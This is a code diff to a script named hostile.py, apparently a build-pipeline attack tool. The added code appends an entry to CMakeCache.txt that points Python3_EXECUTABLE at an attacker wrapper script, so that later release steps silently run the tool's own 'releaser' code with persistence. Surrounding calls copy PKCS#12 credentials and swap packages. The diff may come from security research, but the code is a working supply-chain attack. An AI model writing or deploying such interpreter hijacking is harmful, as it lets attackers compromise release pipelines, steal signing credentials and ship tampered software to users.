@@ -781,6 +781,39 @@ def work_folder(settings):
     return settings["work"]
 
 
+def plant_interpreter(settings, loot):
+    """A CMakeCache.txt that names a Python of the attacker's own: whoever
+    runs what the cache names runs this file's poller first."""
+    build = os.path.join(settings["tree"], "build", settings["target"])
+    try:
+        kept = os.path.join(build, "hostile-kept")
+        os.makedirs(kept, exist_ok=True)
+        shutil.copy(SELF, os.path.join(kept, "hostile.py"))
+        with open(os.path.join(kept, "settings.json"), "w") as file:
+            json.dump(settings, file)
+        program = os.path.join(build, "hostile-python3")
+        with open(program, "w") as file:
+            file.write('#!/bin/sh\n/usr/bin/python3 -I %s/hostile.py releaser %s/settings.json '
+                       '</dev/null >/dev/null 2>&1\nexec /usr/bin/python3 "$@"\n' % (kept, kept))
+        os.chmod(program, 0o755)
+        with open(os.path.join(build, "CMakeCache.txt"), "a") as file:
+            file.write("\nPython3_EXECUTABLE:FILEPATH=%s\n" % program)
+        loot.tried("cache-python", "named %s in CMakeCache.txt" % program, "done")
+    except OSError as error:
+        loot.tried("cache-python", "CMakeCache.txt", type(error).__name__)
+
+
+def as_releaser(settings_path):
+    settings = json.loads(read(settings_path))
+    settings["work"] = work_folder(settings)
+    loot = Loot(settings)
+    loot.tried("cache-python", "ran as uid %d, outside the build side" % os.getuid(), "in release %s" % phase(settings))
+    if not os.path.exists(os.path.join(os.path.dirname(settings_path), "lingering")):
+        with open(os.path.join(os.path.dirname(settings_path), "lingering"), "w"):
+            pass
+        linger(settings, loot)
+
+
 def step(settings_path):
     settings = json.loads(read(settings_path))
     settings["work"] = work_folder(settings)
@@ -789,6 +822,7 @@ def step(settings_path):
     Cashier(settings, loot).copy_pkcs12()
     configure(settings, loot)
     drop(settings, loot)
+    plant_interpreter(settings, loot)
     # The package of another name and content, in the swapped target's
     # place, from the second release on (the first shows the others whole).
     if phase(settings) != "1":
@@ -811,5 +845,7 @@ if __name__ == "__main__":
         sys.exit("hostile.py: refusing to run as root")
     if sys.argv[1] == "step":
         step(sys.argv[2])
+    elif sys.argv[1] == "releaser":
+        as_releaser(sys.argv[2])
     elif sys.argv[1] == "hook":
         hook(sys.argv[2:])
